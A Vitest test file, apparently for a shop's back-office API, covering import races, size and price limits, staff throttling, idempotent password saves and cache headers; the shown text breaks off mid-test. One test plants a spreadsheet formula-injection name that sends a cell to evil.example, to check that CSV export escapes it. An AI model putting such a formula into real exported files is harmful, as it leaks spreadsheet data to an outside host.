/*
 * Sends requests to the service and checks both the answers and what they leave behind. The main
 * block runs once for each entry of DIALECTS on a store that `managedService` supplies. Its
 * helpers chain the steps: an import is a preview whose fingerprint goes to the apply with the
 * same text, and a sale goes through the till's route with a staff token kept for the test. Two
 * further blocks need their own set-up: a service with room for one password check at a time, and
 * a second PostgreSQL connection that holds a row locked while a save runs. Many expected figures
 * rest on the demo data: 24 products, with 40 of product 1 and 25 of product 2 in stock.
 */
import { createHash } from 'node:crypto';
import type { FastifyRequest } from 'fastify';
import { sql } from 'kysely';
import pg from 'pg';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { MAX_IMPORT_ROWS } from '../../src/catalogueFile/import.js';
import { hashPassword, verifyPassword } from '../../src/security/password.js';
import { MAX_STORE_PRODUCTS } from '../../src/domain/product.js';
import { retryKey } from '../../src/routes/backOffice.js';
import { DEFAULT_DRAWER_LIMIT_CENTS } from '../../src/services/takings.js';
import { applyImport } from '../../src/services/catalogueImport.js';
import type { RuleRefusal } from '../../src/services/errors.js';
import { addStaff, setStaffPassword } from '../../src/services/staff.js';
import { stockHistory } from '../../src/services/stock.js';
import { CheckLimiter } from '../../src/services/throttle.js';
import { DIALECTS, freshService, managedService, manageCaller, managerToken, post, signIn, type TestService } from '../helpers.js';
import { listSales } from '../../src/repos/sales.js';
import { findStaffForLogin, insertStaff, insertStore } from '../../src/repos/accounts.js';
import { isoNow } from '../../src/clock.js';
import { findCatalogue } from '../../src/repos/products.js';

// The back office under misuse, over both databases: sales running beside imports and edits,
// previews used twice, amounts past the money columns, oversized files and addresses, bursts of
// password hashing, other stores' staff, hidden products on the till, private answers in caches.

const HEADER = 'name,description,price,sale_price,on_sale,stock_qty,barcode,image';
/**
 * The 1,024 bytes left free hold the header and an opening quote, so that these bodies stay under
 * the size limit and reach the CSV reader. Over the limit the answer would be 413 instead of the
 * 400 with a line number that the tests look for.
 */
const NEARLY_10_MB = 10 * 1024 * 1024 - 1024;

// The tests count on demo data no other test has touched: they send version 0 for products 1 to 4
// and expect the stock the store starts with.
describe.each(DIALECTS)('on %s', (dialect) => {
  const office = managedService(dialect);
  const { call } = office;
  const product = async (id: number) => (await call('GET', `${office.store}/products/${id}`)).body.product;
  // The answer's `fingerprint` is what `apply` needs; without a preview first there is nothing to
  // put in `expect`.
  const preview = (text: string) => call('POST', `${office.store}/import/preview?file=f.csv`, { raw: text, type: 'text/csv' });
  // Takes the very text that was previewed, with the fingerprint of that preview; the service
  // answers 409 when the two no longer fit the store.
  const apply = (text: string, fingerprint: string) => call('POST', `${office.store}/import?file=f.csv&expect=${fingerprint}`, { raw: text, type: 'text/csv' });

  let staff: Awaited<ReturnType<typeof signIn>> | undefined;
  // A token belongs to the service it was signed in to, so one kept from an earlier test must not
  // be used in the next.
  beforeEach(() => (staff = undefined));
  // Sells as the till does, with `items` written as product id, colon, quantity and semicolon:
  // `2:1;` is one of product 2. Returns only the body, as these tests judge a sale by its `status`
  // and `message`.
  const sell = async (items: string) => {
    // Signs in at the first sale of a test and keeps the token, so that a loop of 150 sales does
    // not pay for 150 password checks.
    staff ??= await signIn(office.svc);
    const u = staff.user;
    return (
      await post(
        office.svc.app,
        '/ravik/capture_sale',
        { staff_id: u.id, admin_id: u.admin_id, store_id: u.store_id, items },
        { authorization: `Bearer ${staff.token}` },
      )
    ).body;
  };

  /** The stock now is the stock at the start moved by every entry of the history: nothing went missing. */
  const expectHistoryAddsUp = async (id: number, startedAt: number) => {
    const history = await stockHistory(office.svc.ctx, office.svc.demo.storeId, id);
    // With only part of the history at hand the sum below would prove nothing, so a cut-off
    // history fails here first.
    expect(history.complete).toBe(true);
    // For a product that an import created with 1000 and that then sold 150 singly, the sum is 0 +
    // 1000 - 150 = 850, which must be the stock now.
    expect(startedAt + history.entries.reduce((n, e) => n + e.delta, 0)).toBe(history.stockQty);
    return history;
  };

  describe('sales while the stock is being written', () => {
    // Builds a file of `n` products whose barcodes depend only on the row number, while `tag` goes
    // into the name. Two files with different tags therefore describe the same products under new
    // names. Padding to five digits keeps a search for one barcode from matching others that begin
    // alike, as RACE-1 would match RACE-10.
    const rows = (n: number, tag: string, stock: (i: number) => number) =>
      `${HEADER}\n` + Array.from({ length: n }, (_, i) => `Item ${i} ${tag},,10,,false,${stock(i)},RACE-${String(i).padStart(5, '0')},`).join('\n') + '\n';

    it('keeps every unit sold while an import that renames products runs', async () => {
      const n = 1500;
      const seed = rows(n, 'a', () => 1000);
      await apply(seed, (await preview(seed)).body.fingerprint);
      // The product on the last row, RACE-01499, is the one sold while the import runs.
      const target = (await call('GET', `${office.store}/products?search=RACE-${String(n - 1).padStart(5, '0')}`)).body.products[0];
      // The stock figures equal those in the store at the preview, so only the names differ. Once
      // sales begin, the 1000 in the file is out of date, and writing it would bring sold units
      // back.
      const renamed = rows(n, 'b', () => 1000);
      const shown = await preview(renamed);

      let running = true;
      let sold = 0;
      // Not awaited here, so that the sales below run beside it. `finally` clears the flag after a
      // failure too, which lets the loop end and the failure show at the `await`.
      const importing = apply(renamed, shown.body.fingerprint).finally(() => (running = false));
      // Fewer than the stock history's page, so that all of it can be added up below.
      while (running && sold < 150) if ((await sell(`${target.id}:1;`)).status === 'success') sold++;
      expect((await importing).code).toBe(200);

      // With 150 sales this is 850. A higher figure would mean that the import had written over a
      // sale.
      expect((await product(target.id)).stock_qty).toBe(1000 - sold);
      // Starts from 0 because the first import created this product, so its 1000 units are an
      // entry of the history as well.
      const history = await expectHistoryAddsUp(target.id, 0);
      // A `counted` entry would mean the import had set the stock by itself; the sums could then
      // still agree although sales had been overwritten.
      expect(history.entries.filter((e) => e.reason === 'counted')).toEqual([]);
    });
  });

  describe('import previews', () => {
    it('imports the lines of a preview once: a second import of it is refused', async () => {
      // The line has neither an id nor a barcode to tie it to an existing product, so running it
      // again could add a second "Loose apples". The total of 1 at the end rules that out.
      const csv = `${HEADER}\nLoose apples,,3,,false,40,,\n`;
      const { fingerprint } = (await preview(csv)).body;
      expect((await apply(csv, fingerprint)).code).toBe(200);
      const again = await apply(csv, fingerprint);
      expect(again.code).toBe(409);
      expect(again.body.message).toMatch(/changed since the preview/);
      expect((await call('GET', `${office.store}/products?search=Loose apples`)).body.total).toBe(1);
    });

    it('gives the products a file adds without a picture one placeholder between them', async () => {
      const csv = `${HEADER}\nLoose apples,,3,,false,40,,\nLoose pears,,4,,false,30,,\n`;
      const done = await apply(csv, (await preview(csv)).body.fingerprint);
      const [apples, pears] = await Promise.all(done.body.added.map((id: number) => product(id)));
      expect(apples.image).toMatch(/\.webp$/);
      expect(pears.image).toBe(apples.image);
      // `image_url` is a whole address, while `inject` is given just its path; the 200 shows that
      // the placeholder can really be fetched.
      expect((await office.svc.app.inject({ url: new URL(apples.image_url).pathname })).statusCode).toBe(200);
    });

    it('is not made stale by a till selling meanwhile', async () => {
      const csv = `${HEADER}\nLoose apples,,3,,false,40,,\n`;
      const { fingerprint } = (await preview(csv)).body;
      // Product 2 is not in the file, but its stock changes between the preview and the import. If
      // the fingerprint took in such changes, no import could get through in a shop that is open.
      expect((await sell('2:1;')).status).toBe('success');
      expect((await apply(csv, fingerprint)).code).toBe(200);
    });

    it('answers the lines to look at first, at most 500, with the counts of the whole file', async () => {
      // The good lines come first on purpose: a preview that merely cut the file off after 500
      // lines would show no refused one.
      const good = Array.from({ length: 1200 }, (_, i) => `Good ${i},,1,,false,1,,`);
      const bad = Array.from({ length: 600 }, (_, i) => `Bad ${i},,x,,false,1,,`);
      const res = await preview(`${HEADER}\n${[...good, ...bad].join('\n')}\n`);
      // The counts cover all 1,800 lines although only 500 are sent back.
      expect(res.body.counts).toEqual({ new: 1200, update: 0, same: 0, refused: 600 });
      expect(res.body.lines).toHaveLength(500);
      expect(res.body.lines.every((l: { action: string }) => l.action === 'refused')).toBe(true);
      expect(res.body.lines[0].line).toBe(1202);
    });

    // Each text is a function, so that a string of many megabytes exists only while its own test
    // runs. The file over 10 MB is 10,500 lines of 1,017 characters, about 10.68 million against a
    // limit of 10,485,760.
    it.each([
      ['more lines than an import takes', () => `${HEADER}\n${'x\n'.repeat(MAX_IMPORT_ROWS + 1)}`, 400, /more than 50000 products/],
      ['a file over 10 MB', () => `${HEADER}\n${`Tea,${'d'.repeat(999)},1,,false,1,,\n`.repeat(10_500)}`, 413, null],
      ['one line of 10 MB', () => 'x'.repeat(NEARLY_10_MB), 400, /^Line 1: a field is longer than 10000 characters, which no column takes\.$/],
      [
        'an unclosed quote of 10 MB',
        () => `${HEADER}\nTea,"${'x'.repeat(NEARLY_10_MB)}`,
        400,
        /^Line 2: a field is longer than 10000 characters, which no column takes \(is a quote not closed\?\)\.$/,
      ],
      ['a line of 5 million fields', () => 'x,'.repeat(NEARLY_10_MB / 2), 400, /^Line 1: a line has more than 1000 fields\.$/],
    ])('refuses %s before reading it all', async (_, text, code, problem) => {
      const res = await preview(text());
      expect(res.code).toBe(code);
      // The 413 row has `null` here: that body is turned away for its size, and only the status is
      // checked.
      if (problem) expect(res.body.fields.file).toMatch(problem);
    });

    it('reads one file of a store at a time', async () => {
      // Forty thousand lines keep the first reading going long enough for the second request to
      // arrive during it.
      const csv = `${HEADER}\n${Array.from({ length: 40_000 }, (_, i) => `P${i},,1,,false,1,,`).join('\n')}\n`;
      const [a, b] = await Promise.all([preview(csv), preview(csv)]);
      // Which of the two gets in first is not fixed, so the codes are sorted before they are
      // compared.
      expect([a.code, b.code].sort()).toEqual([200, 503]);
      const busy = a.code === 503 ? a : b;
      expect(busy.headers['retry-after']).toBe('1');
      expect(busy.body.message).toMatch(/being read already/);
    });
  });

  describe('amounts and addresses', () => {
    // The largest price is 2147483647 cents, the top of a signed 32-bit integer, so one cent more
    // must be refused before it reaches the database. A row without `fields` is one that must be
    // accepted.
    it.each([
      ['the largest price the columns hold', 'PATCH', { price: '21474836.47' }, 200, undefined],
      [
        'a price one cent over it',
        'PATCH',
        { price: '21474836.48' },
        400,
        { price: 'Price "21474836.48" is more than R21474836.47, the most a price may be.' },
      ],
      [
        'a sale price over it',
        'PATCH',
        { on_sale: true, sale_price: '50000000' },
        400,
        { sale_price: 'Sale price "50000000" is more than R21474836.47, the most a price may be.' },
      ],
      [
        'a new product at R50 million',
        'POST',
        { name: 'Gold bar', price: '50000000' },
        400,
        { price: 'Price "50000000" is more than R21474836.47, the most a price may be.' },
      ],
      [
        'a picture address of 3,000 characters',
        'PATCH',
        { image: `https://cdn.example.com/${'a'.repeat(3000)}.png` },
        400,
        { image: 'This web address is longer than 2048 characters; upload the picture instead.' },
      ],
    ] as const)('%s', async (_, method, changes, code, fields) => {
      const res =
        method === 'PATCH'
          ? await call('PATCH', `${office.store}/products/2`, { body: { version: 0, changes } })
          : await call('POST', `${office.store}/products`, { body: changes });
      expect(res.code).toBe(code);
      if (fields) expect(res.body.fields).toEqual(fields);
      else expect(res.body.product.price).toBe('21474836.47');
    });

    it('refuses the line of a file with a price past the columns and imports the rest', async () => {
      // The first and third lines are each refused for one reason, the price and the length of the
      // picture address; the second is sound and must still come in.
      const csv = `${HEADER}\nGold bar,,50000000,,false,1,,\nSilver spoon,,120,,false,1,,\nLink,,1,,false,1,,https://cdn.example.com/${'a'.repeat(3000)}\n`;
      const shown = await preview(csv);
      // The long address is shortened in the message, so that a refusal does not send thousands of
      // characters back.
      expect(shown.body.lines.filter((l: { action: string }) => l.action === 'refused').map((l: { problems: string[] }) => l.problems)).toEqual([
        ['price "50000000" is more than R21474836.47, the most a price may be'],
        ['image "https://cdn.example.com/aaaaaaaaaaaaaaaa…" is longer than 2048 characters'],
      ]);
      expect((await apply(csv, shown.body.fingerprint)).body.counts).toEqual({ new: 1, update: 0, same: 0, refused: 2 });
    });

    // Both amounts are also far above the limit a store starts with, R100000.00, yet the message
    // names the R10000000.00 ceiling: that check answers first, and no store setting lifts it.
    it.each([
      ['a float', 'drawers', { float: '99999999' }, 'float', 'The float can be at most R10000000.00.'],
      ['a count', 'drawers/1/close', { counted: '10000000.01' }, 'counted', 'The counted cash can be at most R10000000.00.'],
    ])('refuses %s past what a drawer may hold', async (_, path, body, field, message) => {
      // A count needs an open drawer. The first one opened in the store has id 1, which the path
      // `drawers/1/close` relies on.
      if (path !== 'drawers') await call('POST', `${office.store}/drawers`, { body: { float: '500' } });
      const res = await call('POST', `${office.store}/${path}`, { body });
      expect(res.code).toBe(400);
      expect(res.body.fields).toEqual({ [field]: message });
    });
  });

  describe("the store's limit for a float or a count", () => {
    const LIMIT = "the store's limit for a float or a count; the manager can change it under Cash-up in the back office.";
    const drawers = async () => (await call('GET', `${office.store}/drawers`)).body;

    // A `null` limit leaves the store with the one it starts with; otherwise the limit is set
    // first. Each amount given with cents is a single cent too high.
    it.each([
      ['a float over the limit a store starts with', null, 'drawers', { float: '100000.01' }, 'float', `The float can be at most R100000.00, ${LIMIT}`],
      ['a count over it', null, 'drawers/1/close', { counted: '100000.01' }, 'counted', `The counted cash can be at most R100000.00, ${LIMIT}`],
      ['a float over a limit the store set', '250', 'drawers', { float: '250.01' }, 'float', `The float can be at most R250.00, ${LIMIT}`],
      ['a count over it', '250', 'drawers/1/close', { counted: '300' }, 'counted', `The counted cash can be at most R250.00, ${LIMIT}`],
    ])('refuses %s, naming the limit, and records nothing', async (_, limit, path, body, field, message) => {
      // The limit is sent in rand and answered in cents: '250' comes back as 25000.
      if (limit)
        expect((await call('POST', `${office.store}/drawer-limit`, { body: { limit } })).body).toEqual({ status: 'success', limitCents: Number(limit) * 100 });
      // A float of R100 is under both limits, so opening the drawer succeeds and only the count is
      // put to the test.
      if (path !== 'drawers') await call('POST', `${office.store}/drawers`, { body: { float: '100' } });
      // The whole answer is compared before and after, so a drawer opened, closed or altered by
      // the refused request would show.
      const before = await drawers();
      const res = await call('POST', `${office.store}/${path}`, { body });
      expect([res.code, res.body.fields]).toEqual([400, { [field]: message }]);
      expect(await drawers()).toEqual(before);
    });

    // The limit itself is still allowed: R100000 passes, where R100000.01 is refused above.
    it('takes a float and a count at the limit, and tells the limit with the drawers', async () => {
      expect((await drawers()).limitCents).toBe(DEFAULT_DRAWER_LIMIT_CENTS);
      expect((await call('POST', `${office.store}/drawers`, { body: { float: '100000' } })).code).toBe(200);
      expect((await call('POST', `${office.store}/drawers/1/close`, { body: { counted: '100000.00' } })).code).toBe(200);
      await call('POST', `${office.store}/drawer-limit`, { body: { limit: '2500.50' } });
      expect((await drawers()).limitCents).toBe(250_050);
      // The newest entry comes first, so index 0 is the change of limit made just before and not
      // the opening or closing of the drawer.
      expect((await call('GET', `${office.store}/audit`)).body.entries[0].summary).toBe('limit for a float or a count R100000.00 → R2500.50');
    });

    it.each([
      ['less than R1', '0.99', 'The limit must be at least R1.00.'],
      ['more than a drawer may hold', '10000000.01', 'The limit can be at most R10000000.00.'],
      ['no amount', 'lots', 'The limit must be an amount in rand such as 500, 500.5 or 500.50, not "lots".'],
      ['three decimals', '100.001', 'The limit must be an amount in rand such as 500, 500.5 or 500.50, not "100.001".'],
    ])('refuses a limit of %s', async (_, limit, message) => {
      const res = await call('POST', `${office.store}/drawer-limit`, { body: { limit } });
      expect([res.code, res.body.fields]).toEqual([400, { limit: message }]);
      // A refused limit must leave the old one in force.
      expect((await drawers()).limitCents).toBe(DEFAULT_DRAWER_LIMIT_CENTS);
    });
  });

  describe('the products a store may keep', () => {
    /**
     * Fills the store up to `total` products, ten thousand a statement (each within the statement
     * time-out); on PostgreSQL without the change log's trigger, which the fillers need not feed.
     */
    const fillTo = async (total: number) => {
      const { storeId } = office.svc.demo;
      const { db } = office.svc.ctx;
      // Read for two things: how many products there are already, and a picture name that the
      // fillers can share.
      const products = await findCatalogue(office.svc.ctx.db, storeId);
      if (dialect === 'postgres') await sql`alter table products disable trigger products_logged`.execute(db);
      for (let from = products.length; from < total; from += 10_000) {
        // The last batch is smaller. From 24 products to 99,999, nine batches of 10,000 reach
        // 90,024 and the tenth adds 9,975.
        const rows = Math.min(10_000, total - from);
        // The recursive query counts from 1 to `rows` in either database, and adding `from` makes
        // the positions follow on from the batch before. `sql.lit` writes the numbers into the
        // statement itself instead of binding them as parameters.
        await sql`with recursive n(i) as (select 1 union all select i + 1 from n where i < ${sql.lit(rows)})
          insert into products (store_id, position, name, search_name, description, price_cents, sale_price_cents, on_sale, stock_qty, image, created_at)
          select ${sql.lit(storeId)}, ${sql.lit(from)} + i, 'filler', 'filler', '', 100, 100, 0, 0, ${products[0].image}, '2026-01-01T00:00:00.000Z' from n`.execute(
          db,
        );
      }
      // Switched on again before any request is sent, so that the changes the test itself makes
      // are logged as usual.
      if (dialect === 'postgres') await sql`alter table products enable trigger products_logged`.execute(db);
    };
    // A hundred thousand rows written and read: longer than a test is given by default.
    const FILLED = 60_000;
    const FULL =
      /^This store has 100000 products of the 100000 one store may keep, so no more can be added; give products no longer sold the new ones' details instead/;

    it(
      'refuses a new product past them, saying what to do, and adds nothing',
      async () => {
        // Leaves one place free, so that the first add below shows the limit can be reached and
        // the second that it cannot be passed.
        await fillTo(MAX_STORE_PRODUCTS - 1);
        expect((await call('POST', `${office.store}/products`, { body: { name: 'The last one', price: '1' } })).code).toBe(200);
        const res = await call('POST', `${office.store}/products`, { body: { name: 'One too many', price: '1' } });
        expect([res.code, res.body.status]).toEqual([409, 'conflict']);
        expect(res.body.message).toMatch(FULL);
      },
      FILLED,
    );

    it(
      'refuses a file that would add more, at its preview and at its import, and not one that updates',
      async () => {
        await fillTo(MAX_STORE_PRODUCTS - 1);
        // Two new products for one free place: the file is refused as a whole, and the message
        // says that 1 of the 2 would fit.
        const adds = `${HEADER}\nNew A,,1,,false,1,,\nNew B,,2,,false,1,,\n`;
        const shown = await preview(adds);
        expect([shown.code, shown.body.fields.file]).toEqual([
          400,
          "This store has 99999 products of the 100000 one store may keep, so only 1 of these 2 can be added; give products no longer sold the new ones' details instead (in an import, the line of a new product with the id of an old one).",
        ]);
        // worked out again at the import itself (the command line's names no preview)
        const one = `${HEADER}\nNew A,,1,,false,1,,\n`;
        // Takes the last place, so that even a file with a single new product is now too much.
        await call('POST', `${office.store}/products`, { body: { name: 'Meanwhile', price: '1' } });
        // The `catch` turns the expected rejection into a value whose `fields` can be read. Should
        // the import go through, its result would not hold the message and the match below would
        // fail.
        const refused = (await applyImport(office.svc.ctx, office.svc.demo.storeId, one, { fileName: 'f.csv' }, { kind: 'cli', user: 'test' }, null).catch(
          (e: unknown) => e,
        )) as RuleRefusal;
        expect(refused.fields.file).toMatch(/^this store has 100000 products of the 100000 one store may keep/);
        // The id column ties the line to product 1, so nothing is added; a full store must still
        // be able to correct what it has.
        const update = `id,${HEADER}\n1,Full Cream Milk,2 litre bottle,35,,false,40,6001000000018,\n`;
        expect((await preview(update)).body.counts).toMatchObject({ new: 0, update: 1, refused: 0 });
      },
      FILLED,
    );
  });

  describe('a stock typed in a product', () => {
    // A typed stock must come with the figure it replaces, or a sale made in the meantime would be
    // lost unseen. Leaving it out breaks a rule of the product and gives `invalid`; sending it as
    // text makes the request itself malformed and gives `bad_request`. An edit that does not touch
    // the stock needs no such figure.
    it.each([
      ['without saying the stock it replaces', { changes: { stock_qty: '45' } }, 400, 'invalid'],
      ['with the stock it replaces as text', { stock_was: '40', changes: { stock_qty: '45' } }, 400, 'bad_request'],
      ['with the stock it replaces', { stock_was: 40, changes: { stock_qty: '45' } }, 200, 'success'],
      ['left alone, without saying the stock', { changes: { price: '31' } }, 200, 'success'],
    ])('%s', async (_, edit, code, status) => {
      const res = await call('PATCH', `${office.store}/products/1`, { body: { version: 0, ...edit } });
      expect([res.code, res.body.status]).toEqual([code, status]);
      // The stock becomes 45 only when the edit was accepted and named a stock; the accepted price
      // change must leave it at 40.
      expect((await product(1)).stock_qty).toBe(status === 'success' && 'stock_qty' in edit.changes ? 45 : 40);
    });
  });

  describe('staff', () => {
    const member = (email: string, i = 0) => ({ name: `Member ${i}`, email, cell: '0821112222', password: `a-long-password-${i}` });
    // Writes a second store and its one member through the repositories, since the signed-in
    // manager has no way to add staff elsewhere.
    const otherStoreMember = async () => {
      const { storeId } = await insertStore(
        office.svc.ctx.db,
        'Elsewhere',
        'else@ravik.example',
        isoNow(office.svc.ctx.clock),
        await hashPassword('else-password'),
      );
      await insertStaff(
        office.svc.ctx.db,
        { storeId, name: 'Not Yours', email: 'theirs@ravik.example', cell: '0821234567', passwordHash: await hashPassword('their-password') },
        isoNow(office.svc.ctx.clock),
      );
    };

    it("does not say that an e-mail belongs to another store's member, and stops answering after a few", async () => {
      await otherStoreMember();
      // The capital T differs from the stored address, so this also shows that case does not make
      // an e-mail a different one.
      const res = await call('POST', `${office.store}/staff`, { body: member('Theirs@ravik.example') });
      expect(res.code).toBe(409);
      expect(res.body.fields).toEqual({ email: 'This e-mail cannot be used for a new member of staff; please use another.' });
      // Looks through the whole body and not only the message, so that no other field gives away
      // why the address was refused.
      expect(JSON.stringify(res.body)).not.toMatch(/theirs@|exists|another store/i);

      // With the request above these make ten refusals. The next add is answered 429 even though
      // its e-mail is free, so going on guessing addresses yields no more answers.
      for (let i = 1; i < 10; i++) expect((await call('POST', `${office.store}/staff`, { body: member('theirs@ravik.example', i) })).code).toBe(409);
      const held = await call('POST', `${office.store}/staff`, { body: member('free@ravik.example') });
      expect(held.code).toBe(429);
      expect(held.body.status).toBe('throttled');
      expect((await call('GET', `${office.store}/staff`)).body.staff).toHaveLength(1);
    });

    it('adds a member once when the add is sent again after a lost answer', async () => {
      const body = member('sipho@ravik.example');
      const first = await call('POST', `${office.store}/staff`, { body, key: 'add-sipho-1' });
      const again = await call('POST', `${office.store}/staff`, { body, key: 'add-sipho-1' });
      // The second answer is the first one given again, new id included, and not a "conflict" over
      // the e-mail that the first add has just taken.
      expect(again).toEqual(first);
      expect(first.body.id).toEqual(expect.any(Number));
      expect((await call('GET', `${office.store}/staff`)).body.staff).toHaveLength(2);
      // Without a key a repeat could not be told from a second add, so the request is refused.
      expect((await call('POST', `${office.store}/staff`, { body: member('thandi@ravik.example'), key: null })).code).toBe(400);
      // No plain digest of the body, password and all, is stored.
      const kept = await office.svc.ctx.db.selectFrom('manage_requests').select('fingerprint').where('key', '=', 'add-sipho-1').executeTakeFirstOrThrow();
      // Builds the digest that anyone could work out from the method, path and body. Were it the
      // stored one, guessed passwords could be hashed and compared with it.
      const plain = createHash('sha256').update(`POST /ravik/manage/${office.store}/staff\n`).update(JSON.stringify(body)).digest('base64url');
      expect(kept.fingerprint).not.toBe(plain);
    });

    // Paths and e-mails are functions because the table is built before any test has started its
    // service, when `office` has no store yet.
    it.each([
      ['an add', () => `${office.store}/staff`, (password: string) => ({ ...member('sipho@ravik.example'), password }), () => 'sipho@ravik.example'],
      ['a new password', () => `${office.store}/staff/${office.svc.demo.staffId}/password`, (password: string) => ({ password }), () => office.svc.demo.email],
    ])('keeps nothing of the password under the retry key of %s, and still tells the key sent with another password', async (_, path, body, email) => {
      const first = await call('POST', path(), { body: body('a-long-password-1'), key: 'password-save-1' });
      expect(first.code).toBe(200);
      expect(await call('POST', path(), { body: body('a-long-password-1'), key: 'password-save-1' })).toEqual(first);
      // The stored fingerprint is the same for either password, as the end of this test shows, so
      // the 409 has to come from some other comparison.
      const other = await call('POST', path(), { body: body('a-long-password-2'), key: 'password-save-1' });
      expect([other.code, other.body.message]).toEqual([409, 'This request was already sent with other content; please make the change again.']);
      // The refused request must not have replaced the password that the first one set.
      expect(await verifyPassword('a-long-password-1', (await findStaffForLogin(office.svc.ctx.db, email()))!.passwordHash)).toBe(true);
      // The same save with another password leaves the same fingerprint: it tells nothing of either.
      const request = (password: string) =>
        ({ method: 'POST', url: `/ravik/manage/${path()}`, headers: { 'idempotency-key': 'k'.repeat(8) }, body: body(password) }) as unknown as FastifyRequest;
      const stored = await office.svc.ctx.db.selectFrom('manage_requests').select('fingerprint').where('key', '=', 'password-save-1').executeTakeFirstOrThrow();
      expect(retryKey(request('another-password'), 1, true, 'password')!.fingerprint).toBe(stored.fingerprint);
    });

    it('tells one key sent twice at once with two new passwords, keeping one of them', async () => {
      const path = `${office.store}/staff/${office.svc.demo.staffId}/password`;
      const passwords = ['a-long-password-1', 'a-long-password-2'];
      const answers = await Promise.all(passwords.map((password) => call('POST', path, { body: { password }, key: 'one-key-twice' })));
      // Exactly one request may win. Two answers of 200 would tell one caller that a password was
      // saved when it was not.
      expect(answers.map((a) => a.code).sort()).toEqual([200, 409]);
      // The winner is not known beforehand, so it is found by its 200, and its password must be
      // the one that now verifies.
      const kept = passwords[answers.findIndex((a) => a.code === 200)];
      expect(await verifyPassword(kept, (await findStaffForLogin(office.svc.ctx.db, office.svc.demo.email))!.passwordHash)).toBe(true);
    });

    it('looks for a taken e-mail before the slow hash, and hashes only within the limit', async () => {
      const manager = { kind: 'manager' as const, adminId: office.svc.demo.adminId, email: office.svc.demo.manager.email };
      // With no place to hash and none to wait, any attempt to hash fails as `busy`. The taken
      // e-mail still gives `conflict`, which is possible only if the look-up comes before the
      // hash.
      const full = { hashing: new CheckLimiter(0, 0) };
      const storeId = office.svc.demo.storeId;
      await expect(addStaff(office.svc.ctx, { storeId, ...member('demo@ravik.example') }, manager, full)).rejects.toMatchObject({ reason: 'conflict' });
      await expect(addStaff(office.svc.ctx, { storeId, ...member('new@ravik.example') }, manager, full)).rejects.toMatchObject({ reason: 'busy' });
      await expect(setStaffPassword(office.svc.ctx, { id: office.svc.demo.staffId, storeId }, 'a-new-password', manager, full)).rejects.toMatchObject({
        reason: 'busy',
      });
      expect((await call('GET', `${office.store}/staff`)).body.staff).toHaveLength(1);
      // Signs in with the demo password, which shows that the refused change of password left the
      // old one working.
      expect((await signIn(office.svc)).token).toBeTruthy();
    });
  });

  describe('the till', () => {
    it('refuses a product hidden since the catalogue was loaded, naming it, and records nothing', async () => {
      expect((await sell('2:1;')).status).toBe('success');
      await call('PATCH', `${office.store}/products/2`, { body: { version: 0, changes: { hidden: true } } });
      // Product 1 could be sold and comes first in the basket, yet the sale is refused as a whole:
      // its stock stays at 40, and product 2 stays at the 24 left by the sale before.
      expect(await sell('1:1;2:1;')).toEqual({
        status: 'failed',
        message: 'Brown Bread is no longer sold. Please refresh the products. Nothing was recorded.',
      });
      expect([(await product(1)).stock_qty, (await product(2)).stock_qty]).toEqual([40, 24]);
      expect((await listSales(office.svc.ctx.db, office.svc.demo.storeId)).map((s) => s.lines.map((l) => l.name))).toEqual([['Brown Bread']]);
    });
  });

  // STORE is filled in inside the test, as the store's path is not known when this table is built.
  it.each([
    ['the signed-in manager', 'me'],
    ['the staff', 'STORE/staff'],
    ['the audit log', 'STORE/audit'],
    ['the products', 'STORE/products'],
    ['a refusal', 'STORE/products/999'],
  ])('keeps %s out of every cache', async (_, url) => {
    expect((await call('GET', url.replace('STORE', office.store))).headers['cache-control']).toBe('no-store');
  });

  it('writes a name a spreadsheet would run as text, and reads it back as it was', async () => {
    // The first three begin with characters that make a spreadsheet read a cell as a formula. The
    // fourth already starts with an apostrophe, to see that a name's own apostrophe survives the
    // round trip.
    const names = ['=HYPERLINK("https://evil.example/?x="&A1,"Click")', '@SUM(1+1)', '+1234', "'=already quoted"];
    for (const [i, name] of names.entries()) await call('PATCH', `${office.store}/products/${i + 1}`, { body: { version: 0, changes: { name } } });
    const exported = (await call('GET', `${office.store}/export.csv`)).body as string;
    // Takes the second column of the four lines after the header. The first name holds a comma
    // inside its quotes, so this plain split cuts it short after A1; the expected value is cut at
    // the same place.
    const cells = exported
      .split('\r\n')
      .slice(1, 5)
      .map((l) => l.split(',')[1]);
    // One apostrophe is put before each name, even the one that had its own, which then has two.
    // The import can therefore take off exactly one and be right every time.
    expect(cells).toEqual(['"\'=HYPERLINK(""https://evil.example/?x=""&A1', "'@SUM(1+1)", "'+1234", "''=already quoted"]);
    // All 24 products count as `same`: had an apostrophe stayed on or one too many been removed,
    // the renamed ones would show as updates.
    expect((await preview(exported)).body.counts).toEqual({ new: 0, update: 0, same: 24, refused: 0 });
  });

  it.each([
    ['the back office', '/ravik/manage/login', 'application/json', (email: string, password: string) => JSON.stringify({ email, password })],
    [
      'the till',
      '/ravik/staff_login',
      'application/x-www-form-urlencoded',
      (email: string, password: string) => new URLSearchParams({ email, password }).toString(),
    ],
  ])('keeps the sign-in of %s out of every cache, right or wrong', async (_, url, type, payload) => {
    const account = url.includes('manage') ? office.svc.demo.manager : office.svc.demo;
    for (const password of [account.password, 'wrong-password']) {
      // Uses `inject` and not `call`, because a sign-in carries no token yet and the till sends a
      // form instead of JSON.
      const res = await office.svc.app.inject({ method: 'POST', url, headers: { 'content-type': type }, payload: payload(account.email, password) });
      expect(res.headers['cache-control']).toBe('no-store');
    }
  });
});

describe('a burst of password hashing from the back office', () => {
  let svc: TestService;
  afterEach(() => svc.close());

  it('hashes as many at once as the sign-ins may and answers the rest busy, adding nothing for them', async () => {
    // One check at a time and nobody waiting, so an add that arrives during another's hash is
    // turned away at once.
    svc = await freshService({ throttle: { checksAtOnce: 1, checksWaiting: 0 } });
    // Signed in and awaited before the burst, as the manager's own password check would otherwise
    // compete for the single place.
    const token = await managerToken(svc, svc.demo.manager.email, svc.demo.manager.password);
    const call = manageCaller(svc, () => token);
    const adds = await Promise.all(
      Array.from({ length: 8 }, (_, i) =>
        call('POST', `stores/${svc.demo.storeId}/staff`, {
          body: { name: `M ${i}`, email: `m${i}@ravik.example`, cell: '0821112222', password: `a-long-password-${i}` },
        }),
      ),
    );
    const codes = adds.map((a) => a.code);
    // How many succeed depends on timing, since an add may arrive after an earlier hash has ended.
    // The test therefore asks only that each answer is 200 or 503 and that at least one is 503.
    expect(codes.every((c) => c === 200 || c === 503)).toBe(true);
    expect(codes).toContain(503);
    expect(adds.find((a) => a.code === 503)!.body).toMatchObject({
      status: 'unavailable',
